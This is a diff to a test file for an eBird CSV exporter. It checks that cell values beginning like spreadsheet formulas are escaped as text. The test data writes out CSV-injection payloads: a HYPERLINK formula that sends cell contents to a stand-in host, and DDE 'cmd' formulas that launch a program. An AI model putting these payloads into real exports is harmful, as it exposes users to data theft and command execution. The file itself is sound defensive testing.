@@ -1,3 +1,4 @@
+import { csvCell } from '../../app/csvCell';
 import { DataItem } from '../../app/DataItem';
 import { EBIRD_COLUMNS, ebirdCsv } from '../../app/ebirdCsv';
 import { NotesData } from '../../app/NotesData';
@@ -70,4 +71,54 @@ test('a note of a species the catalogue no longer has keeps its row, names left 
 
 test('no notes, no rows', () => {
   expect(ebirdCsv([], catalogue)).toBe('');
+});
+
+describe('a cell a spreadsheet would run as a formula opens as text', () => {
+  test.each([
+    [
+      '=HYPERLINK("http://x.test/?q="&A1,"Open")',
+      '"\'=HYPERLINK(""http://x.test/?q=""&A1,""Open"")"',
+    ],
+    ['=1+2', "'=1+2"],
+    ['+1', "'+1"],
+    ['-2', "'-2"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', '"\'\r=1+1"'],
+    ['\t', "'\t"],
+    ['  =1+1', "'  =1+1"],
+    [' +1', "' +1"],
+    ['\u00a0-2', "'\u00a0-2"],
+    ['  @A1', "'  @A1"],
+    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
+    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
+    ['=A1,B1', '"\'=A1,B1"'],
+    ['@"x"', '"\'@""x"""'],
+  ])('%j is written %j', (text, cell) => {
+    expect(csvCell(text)).toBe(cell);
+  });
+
+  test.each([
+    ['Mill Creek', 'Mill Creek'],
+    ['5-6', '5-6'],
+    ['birder@example.test', 'birder@example.test'],
+    ['1+1', '1+1'],
+    ["'=1", "'=1"],
+    ['', ''],
+  ])('%j stays %j', (text, cell) => {
+    expect(csvCell(text)).toBe(cell);
+  });
+
+  test('in a note: the location, the comment and a count typed as a formula', () => {
+    const csv = ebirdCsv(
+      [note({ location: '=HYPERLINK("http://x.test","y")', notes: '@SUM(1)', number: '=1+2' })],
+      catalogue,
+    );
+    expect(csv).toBe(
+      'Black Phoebe,Sayornis,nigricans,X,Count: =1+2. @SUM(1),' +
+        '"\'=HYPERLINK(""http://x.test"",""y"")",,,05/02/2026,,,,Incidental,,,,,,\r\n',
+    );
+    const hostile = ebirdCsv([note({ notes: '-2 seen', number: '4' })], catalogue);
+    expect(hostile).toContain(",4,'-2 seen,");
+  });
 });
